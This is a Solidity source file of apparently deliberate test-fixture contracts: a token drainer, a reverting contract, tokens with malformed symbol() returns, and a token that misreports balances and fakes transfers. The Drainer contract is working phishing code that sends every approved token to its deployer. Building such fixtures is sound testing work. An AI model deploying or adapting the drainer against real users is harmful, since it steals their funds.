// SPDX-License-Identifier: MIT
pragma solidity 0.8.28;

interface IERC20Like {
    function balanceOf(address owner) external view returns (uint256);
    function allowance(address owner, address spender) external view returns (uint256);
    function transferFrom(address from, address to, uint256 value) external returns (bool);
}

/// What a phishing page asks a user to call: claim() takes every token the caller approved to it.
contract Drainer {
    address[] private _tokens;
    address private immutable _collector;

    constructor(address[] memory tokens_) {
        _tokens = tokens_;
        _collector = msg.sender;
    }

    function claim() external {
        for (uint256 i = 0; i < _tokens.length; i++) {
            IERC20Like token = IERC20Like(_tokens[i]);
            uint256 allowed = token.allowance(msg.sender, address(this));
            uint256 held = token.balanceOf(msg.sender);
            uint256 amount = allowed < held ? allowed : held;
            if (amount > 0) token.transferFrom(msg.sender, _collector, amount);
        }
    }
}

/// Reverts with a reason, or with a custom error.
contract Reverter {
    error NotAllowed(address caller);

    function fail() external pure {
        revert("reverter says no");
    }

    function failCustom() external view {
        revert NotAllowed(msg.sender);
    }
}

/// A token that can be sent with transfer(); the symbol forms below differ only in symbol().
abstract contract PlainBalances {
    mapping(address => uint256) public balanceOf;
    uint8 public constant decimals = 18;

    constructor() {
        balanceOf[msg.sender] = 1_000_000 ether;
    }

    function transfer(address to, uint256 value) external returns (bool) {
        require(balanceOf[msg.sender] >= value, "balance too low");
        balanceOf[msg.sender] -= value;
        balanceOf[to] += value;
        return true;
    }
}

/// symbol() reverts.
contract RevertingSymbolToken is PlainBalances {
    function symbol() external pure returns (string memory) {
        revert("no symbol");
    }
}

/// symbol() answers bytes32, as early tokens (MKR) do.
contract Bytes32SymbolToken is PlainBalances {
    function symbol() external pure returns (bytes32) {
        return "OLD";
    }
}

/// symbol() answers a 10 kB text.
contract LongSymbolToken is PlainBalances {
    function symbol() external pure returns (string memory text) {
        text = new string(10_240);
        bytes memory raw = bytes(text);
        for (uint256 i = 0; i < raw.length; i++) raw[i] = "A";
    }
}

/// balanceOf answers a number that depends on the gas it is given, so no two reads agree; transfer()
/// only pretends.
contract LyingBalanceToken {
    string public constant symbol = "LIE";
    uint8 public constant decimals = 18;

    function balanceOf(address) external view returns (uint256) {
        return gasleft() * 1 ether;
    }

    function transfer(address, uint256) external pure returns (bool) {
        return true;
    }
}
